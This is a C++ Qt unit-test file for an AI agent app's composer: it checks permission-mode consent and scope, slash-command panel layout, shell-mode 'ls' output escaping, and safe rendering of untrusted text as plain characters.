    EXPECT_TRUE(dialogSays(QStringLiteral("every project")));
    press(QStringLiteral("Cancel"));
    ASSERT_TRUE(waitUntil([&] { return !bar->permissionModes().isSwitching(); }));
    // Cancelling leaves the mode and the stored consent as they were, so the next choice of Auto
    // has to ask again.
    EXPECT_EQ(scope().permissionMode(), PermissionMode::bypassPermissions);
    EXPECT_FALSE(controller->document()->permissions.autoModeOptIn);

    QTest::mouseClick(panelRow(PermissionMode::autoMode), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return dialog() != nullptr; }));
    press(QStringLiteral("I understand, enable it"));
    ASSERT_TRUE(waitUntil([&] { return scope().permissionMode() == PermissionMode::autoMode && !bar->permissionModes().isSwitching(); }))
        << (AppToast::current() ? AppToast::current()->message().toStdString() : std::string("no toast"));
    EXPECT_TRUE(controller->document()->permissions.autoModeOptIn);
    // Read from the stored data, not from the controller, to see that the consent would be there
    // for another start.
    EXPECT_TRUE(repo->stored["permissions"]["autoModeOptIn"].get<bool>()) << "written, not only in memory";
    EXPECT_EQ(bar->permissionModePill()->label(), QStringLiteral("Permissions: Auto"));

    // Opted in, the cycle goes round through Bypass and Auto without asking.
    for (PermissionMode m : {PermissionMode::defaultMode, PermissionMode::acceptEdits, PermissionMode::plan,
                             PermissionMode::bypassPermissions, PermissionMode::autoMode})
        cycleTo(m);
}

// The composer of a conversation not yet created keeps the chosen mode for its first send.
TEST_F(ComposerPermissionDialogsTest, ANewConversationsChoiceIsKeptForItsFirstSend)
{
    // No conversation exists yet, so the mode cannot be stored with one. It is kept in the scope
    // of the empty id, as composerPermissionMode, and the panel's choice later replaces the one
    // made with the keys.
    open(QString());
    ASSERT_TRUE(waitUntil([&] { return controller->document() != nullptr; }));
    cycleTo(PermissionMode::acceptEdits);
    ASSERT_TRUE(scope().composerPermissionMode.has_value());
    EXPECT_EQ(scope().composerPermissionMode->mode, PermissionMode::acceptEdits);
    EXPECT_EQ(bar->permissionModePill()->label(), QStringLiteral("Permissions: Accept Edits"));
    AppSelectionRow* plan = panelRow(PermissionMode::plan);
    ASSERT_NE(plan, nullptr);
    QTest::mouseClick(plan, Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return scope().permissionMode() == PermissionMode::plan && !bar->docks().permissionPanelOpen(); }));
    EXPECT_EQ(scope().composerPermissionMode->mode, PermissionMode::plan);

    // Another project begins another conversation: the choice does not follow it there.
    container.read(activeProjectIdProvider).set(QStringLiteral("p-other"));
    Q_EMIT agent->projectChanged();
    EXPECT_FALSE(scope().composerPermissionMode.has_value());
    EXPECT_FALSE(scope().permissionMode().has_value());
    EXPECT_FALSE(bar->permissionModePill()->isVisibleTo(window.get()));
    cycleTo(PermissionMode::acceptEdits);
    EXPECT_EQ(scope().composerPermissionMode->mode, PermissionMode::acceptEdits);
}

// The mode settings come from the project the conversation is stored in, not the active one.
TEST_F(ComposerPermissionDialogsTest, AStoredConversationUsesItsOwnProjectsSettings)
{
    // Written for p-locked alone. The active project stays p-active, which has no such setting, so
    // a missing Bypass row can come only from the project the conversation is stored in.
    test::runTask(layers->save(SettingSource::localSettings, Json::parse(R"j({"permissions":{"disableBypassPermissionsMode":"disable"}})j"),
                               QStringLiteral("p-locked"), user));
    const QString locked = conversationIn(QStringLiteral("p-locked"));
    open(locked);
    ASSERT_TRUE(waitUntil([&] { return controller->document() != nullptr; }));
    // Asked first: the Auto row shows that the panel is filled, so the missing Bypass row below
    // means not offered and not merely not loaded.
    EXPECT_NE(panelRow(PermissionMode::autoMode), nullptr);
    EXPECT_EQ(panelRow(PermissionMode::bypassPermissions), nullptr) << "bypass is disabled in the conversation's project";

    // The active project disables nothing: a conversation stored there offers Bypass.
    const QString free = conversationIn(QStringLiteral("p-active"));
    open(free);
    EXPECT_NE(panelRow(PermissionMode::bypassPermissions), nullptr);
}

TEST(SlashCommandPanelTest, RowsHintAndScrollingToTheSelection)
{
    SlashCommandPanel panel;
    panel.resize(400, 200);
    panel.show();
    // With neither rows nor a hint, the panel puts its own sentence where the hint would be.
    panel.setContent({}, 0, std::nullopt);
    EXPECT_EQ(panel.hintShown(), "No matching commands");

    QList<SlashCommandSuggestion> rows;
    for (int i = 0; i < 20; ++i)
        rows << SlashCommandSuggestion{QString::number(i), "/cmd" + QString::number(i), "d", nullptr};
    // Longer than the name column may get, so the width is held at its maximum instead of
    // following this row.
    rows[3].displayText = "/" + QString(80, QLatin1Char('n'));
    panel.setContent(rows, 0, QStringLiteral("[path]"));
    EXPECT_EQ(panel.hintShown(), "[path]") << "a hint wins over rows";
    EXPECT_TRUE(panel.rowNames().isEmpty());

    panel.setContent(rows, 0, std::nullopt);
    EXPECT_EQ(panel.rowNames().size(), 20);
    EXPECT_EQ(panel.nameColumnWidth(), SlashCommandPanel::kMaxNameWidth) << "a long name is cut at 160";
    QTest::qWait(10);
    panel.setContent(rows, 9, std::nullopt);
    // Row 9 starts at 9 * 44 = 396. Taking off half the panel's 200 and adding half a row puts its
    // middle at the panel's middle: 396 - 100 + 22 = 318. For row 0 the same sum is -78, so the
    // target is held at 0.
    EXPECT_EQ(panel.scrollTarget(), 9 * 44 - 100 + 22);
    panel.setContent(rows, 0, std::nullopt);
    EXPECT_EQ(panel.scrollTarget(), 0);
    int tapped = -1;
    panel.onSelect = [&](int i) { tapped = i; };
    // The row with index 1. value() gives null when there is none, which the check after it
    // reports before the click.
    QWidget* second = panel.findChildren<QWidget*>("slash-row").value(1);
    ASSERT_TRUE(second);
    QTest::mouseClick(second, Qt::LeftButton);
    EXPECT_EQ(tapped, 1);
}

// Runs the "!" line with the real bash of the shell tool, in a project folder.
TEST(ShellModeLineTest, BangLsGivesTheThreeTaggedMessages)
{
    test::TempAppRoot root;
    QTemporaryDir project;
    // The name holds "<" and ">", so the output shows whether text from a command is escaped
    // before it goes between the tags.
    QFile f(project.filePath("notes <draft>.txt"));
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.close();
    // The shell tool asks for its project through the first function and for the user through the
    // second, so it works in the temporary folder.
    auto bash = std::make_shared<BashTool>(
        [&] {
            ResolvedProject p;
            p.meta.id = QStringLiteral("p1");
            p.meta.name = QStringLiteral("p");
            p.local.rootPath = project.path();
            return std::optional<ResolvedProject>(p);
        },
        [] { return QStringLiteral("u1"); });
    const ProcessBashCommandResult r =
        test::runTask(processBashCommand(QStringLiteral("ls"), bash, std::nullopt, {}, std::nullopt, std::nullopt, project.path()));
    // A caveat marked as meta, the command in its tag, and the output. The input message also
    // carries the folder the command ran in.
    ASSERT_EQ(r.messages.size(), 3);
    EXPECT_TRUE(r.messages[0]->isMeta);
    EXPECT_TRUE(r.messages[0]->content()->startsWith("<local-command-caveat>Caveat: "));
    const auto* input = dynamic_cast<const UserMessage*>(r.messages[1].get());
    ASSERT_TRUE(input);
    EXPECT_EQ(input->text, "<bash-input>ls</bash-input>");
    EXPECT_EQ(input->bashCwd, project.path());
    // The angle brackets of the file name arrive as entities, so they cannot be read as tags, and
    // the empty error stream still gets its own pair of tags.
    EXPECT_EQ(r.messages[2]->content(), "<bash-stdout>notes &lt;draft&gt;.txt\n</bash-stdout><bash-stderr></bash-stderr>")
        << r.messages[2]->content()->toStdString();
}

// The shell ghost repeats a command from the history and a command's hint comes from a skill
// or plugin file: both are drawn as typed, "<" and all.
TEST(ComposerOutsideText, TheShellGhostAndCommandHintsShowAsTyped)
{
    test::HostileTexts hostile;
    ASSERT_TRUE(hostile.ready());
    QWidget window;
    window.resize(900, 400);
    ComposerInput input(&window);
    input.setGeometry(0, 0, 880, 80);
    input.setShellMode(true);
    SlashCommandPanel panel(&window);
    panel.setGeometry(0, 100, 880, 200);
    window.show();
    for (const QString& text : hostile.texts()) {
        SCOPED_TRACE(text.toStdString());
        // Each text goes through both places, the ghost behind the field and the panel's hint. The
        // checks ask whether any part of the widget would read it as markup, and for the panel
        // also whether it was drawn in full.
        input.setGhost(text);
        EXPECT_EQ(test::placesReadingMarkup(&input, {text}), QStringList());
        panel.setContent({}, -1, text);
        EXPECT_EQ(test::placesReadingMarkup(&panel, {text}), QStringList());
        EXPECT_EQ(test::textsNotDrawn(&panel, {text}), QStringList());
    }
    EXPECT_FALSE(hostile.fifoTouched());
}

} // namespace
} // namespace tallisk
